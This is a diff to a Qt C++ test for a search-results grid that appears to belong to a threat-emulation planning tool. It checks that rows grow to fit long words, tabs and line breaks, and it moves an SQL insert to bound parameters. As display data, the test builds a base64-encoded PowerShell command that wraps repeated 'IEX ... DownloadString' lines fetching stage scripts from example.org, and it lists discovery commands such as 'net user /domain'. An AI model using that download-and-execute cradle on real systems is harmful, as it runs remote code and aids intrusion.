@@ -1,4 +1,5 @@
 #include "planner/SearchResultsModel.h"
+#include "store/Query.h"
 #include "tests/support/CellText.h"
 #include "tests/support/Fixture.h"
 #include "tests/support/Program.h"
@@ -22,6 +23,16 @@ namespace {
 const QString TestId = QStringLiteral("testing-guideline--0A1B2C3D-0000-4000-8000-000000000001");
 const QString SecondTestId = QStringLiteral("testing-guideline--0A1B2C3D-0000-4000-8000-000000000002");
 const QString PlanId = QStringLiteral("emulation-plan--0A1B2C3D-0000-4000-8000-0000000000AA");
+
+// A result cell's margins: left, top, right and bottom.
+const QMargins CellMargins(4, 3, 4, 3);
+// A font whose lines are further apart than they are high (its leading is
+// not 0), as the grid's font is on some machines.
+const QString LeadingFontFamily = QStringLiteral("DejaVu Math TeX Gyre");
+// A column width that is not a number of pixels: the column as wide as the
+// value's widest line (on one line) needs, with the cell's margins, less a
+// pixel.
+constexpr int PixelTooNarrow = -1;
 
 // A knowledge base in which the term "T1059" hits every one of the search's
 // statements, with the traps around them: duplicates that DISTINCT folds,
@@ -830,29 +841,59 @@ void TestSearch::rowsAsTallAsTheirContent()
 
 void TestSearch::longWordsShowWhole_data()
 {
-    // Values with a word wider than the "Content" column at its start width.
+    // Values with a word wider than the "Content" column at its start width,
+    // and values whose line breaks and tabs decide their lines, in the
+    // grid's font or in one with leading; the column's width (0: as at start).
     QTest::addColumn<QString>("content");
+    QTest::addColumn<int>("columnWidth");
+    QTest::addColumn<QString>("fontFamily"); // empty: the grid's own
     QString script;
     for (int i = 0; i < 8; ++i)
         script += QStringLiteral("IEX (New-Object Net.WebClient).DownloadString('https://example.org/stage%1.ps1'); ").arg(i);
     const QByteArray utf16(reinterpret_cast<const char *>(script.utf16()), script.size() * 2);
-    QTest::newRow("a base64 command")
-        << QStringLiteral("T1059 powershell.exe -NoProfile -EncodedCommand ") + QString::fromLatin1(utf16.toBase64());
+    const QString base64 = QStringLiteral("T1059 powershell.exe -NoProfile -EncodedCommand ") + QString::fromLatin1(utf16.toBase64());
+    QTest::newRow("a base64 command") << base64 << 0 << QString();
     QTest::newRow("an address") << QStringLiteral("T1059 https://example.org/downloads/")
                                        + QStringLiteral("a1b2c3d4e5f6").repeated(12) + QStringLiteral("?token=")
-                                       + QStringLiteral("Zm9vYmFy").repeated(10);
+                                       + QStringLiteral("Zm9vYmFy").repeated(10)
+                                << 0 << QString();
+    // A tab is a blank; every kind of line break ends a line, a lone CR too.
+    QTest::newRow("tabs in a narrow column") << QStringLiteral("T1059\tnet\tuser\t/domain\tadmin") << 60 << QString();
+    QTest::newRow("a lone CR") << QStringLiteral("T1059 first line\rsecond line") << 0 << QString();
+    QTest::newRow("CR LF, CR and LF") << QStringLiteral("T1059 whoami /all\r\nnet user\rnet group\nipconfig /all") << 0
+                                      << QString();
+    // A pixel more room would take the value on one line.
+    QTest::newRow("a line a pixel too long for its column")
+        << QStringLiteral("T1059 Remote System Discovery through net view") << PixelTooNarrow << QString();
+    QTest::newRow("a base64 command, a font with leading") << base64 << 0 << LeadingFontFamily;
+    QTest::newRow("line breaks and tabs, a font with leading")
+        << QStringLiteral("T1059 whoami /all\r\nnet\tuser\rnet group\nipconfig /all") << 0 << LeadingFontFamily;
 }
 
 void TestSearch::longWordsShowWhole()
 {
     QFETCH(QString, content);
+    QFETCH(int, columnWidth);
+    QFETCH(QString, fontFamily);
     Window w([&](Fixture &fixture) {
-        fixture.exec(QStringLiteral("INSERT INTO testing_guideline (fk_emulation_plan_id, id, name, description) VALUES "
-                                    "('p', 'testing-guideline--LONG', 'Long', '%1');")
-                         .arg(content));
+        store::Query insert(QStringLiteral("INSERT INTO testing_guideline (fk_emulation_plan_id, id, name, description) "
+                                           "VALUES ('p', 'testing-guideline--LONG', 'Long', :DESCRIPTION);"),
+                            &fixture.connection());
+        insert.bind(0, content);
+        insert.execSQL();
     });
-    w.search(QStringLiteral("T1059"));
     QTreeView *view = w.grid()->view();
+    if (!fontFamily.isEmpty()) {
+        QFont font(fontFamily);
+        font.setPointSize(view->font().pointSize());
+        QVERIFY2(QFontMetricsF(font).leading() > 0, qPrintable(fontFamily + QStringLiteral(": no leading")));
+        view->setFont(font);
+    }
+    if (columnWidth == PixelTooNarrow)
+        columnWidth = testsupport::naturalWidth(content, view->font()) + CellMargins.left() + CellMargins.right() - 1;
+    if (columnWidth > 0)
+        w.grid()->setColumnWidth(SearchResultsModel::SearchResult, columnWidth);
+    w.search(QStringLiteral("T1059"));
     const QAbstractItemModel *model = w.grid()->model();
     QModelIndex cellIndex;
     for (int r = 0; r < model->rowCount() && !cellIndex.isValid(); ++r)
@@ -861,24 +902,22 @@ void TestSearch::longWordsShowWhole()
     QVERIFY(cellIndex.isValid());
     view->scrollTo(cellIndex);
     const QRect cell = view->visualRect(cellIndex);
+    QCOMPARE(cell.width(), view->header()->sectionSize(SearchResultsModel::SearchResult));
 
-    // Laid out by Qt within the column's whole width, the long word broken
-    // where it must, the value takes this height: the row is at least as tall.
-    const int width = view->header()->sectionSize(SearchResultsModel::SearchResult);
-    const qreal needed = testsupport::wrappedTextHeight(content, view->font(), width);
-    const qreal line = testsupport::wrappedTextHeight(QStringLiteral("x"), view->font(), width);
-    const QString shown = QStringLiteral("row of %1 px; the value needs %2 px, %3 px a line, at %4 px wide")
-                              .arg(cell.height()).arg(needed).arg(line).arg(width);
-    QVERIFY2(cell.height() >= needed, qPrintable(shown));
-    QVERIFY2(cell.height() <= 2 * needed + 2 * line, qPrintable(shown));
+    // The row is exactly as tall as the value's lines need at the width the
+    // cell paints them in: the column less the cell's margins.
+    const int room = cell.width() - CellMargins.left() - CellMargins.right();
+    const testsupport::CellLines expected(content, view->font(), room);
+    const int oneLine = qCeil(testsupport::CellLines(QString(), view->font(), room).height);
+    const int needed = std::max(oneLine, qCeil(expected.height)) + CellMargins.top() + CellMargins.bottom();
+    const QString shown = QStringLiteral("row of %1 px; %2 lines need %3 px at %4 px wide")
+                              .arg(cell.height()).arg(expected.count()).arg(needed).arg(room);
+    QVERIFY2(cell.height() == needed, qPrintable(shown));
 
-    // What the cell paints goes down to the value's last line.
-    QVERIFY2(cell.top() >= 0 && cell.bottom() < view->viewport()->height(), qPrintable(shown));
+    // The cell paints every line inside its margins, the last one included.
     const QImage image = view->viewport()->grab().toImage();
-    const QRect painted = testsupport::paintedBounds(image, cell, Qt::white);
-    QVERIFY(!painted.isNull());
-    QVERIFY2(painted.bottom() - cell.top() >= needed - line,
-             qPrintable(QStringLiteral("painted %1 px down the cell, %2 px high").arg(painted.bottom() - cell.top() + 1).arg(cell.height())));
+    const QString fault = testsupport::cellPaintFault(image, cell, CellMargins, expected, Qt::white);
+    QVERIFY2(fault.isEmpty(), qPrintable(fault + QStringLiteral("; ") + shown));
 }
 
 QTEST_MAIN(TestSearch)
